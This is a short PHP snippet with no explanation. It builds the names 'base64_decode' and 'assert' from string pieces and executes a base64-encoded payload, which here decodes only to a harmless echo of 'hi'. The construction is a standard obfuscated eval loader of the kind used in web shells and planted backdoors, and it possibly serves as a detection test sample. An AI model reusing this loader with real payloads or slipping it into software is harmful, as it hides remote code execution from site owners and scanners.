<?php
$k = 'base' . '64_decode';
$r = 'as' . 'sert';
$r($k('ZWNobyAnaGknOw=='));
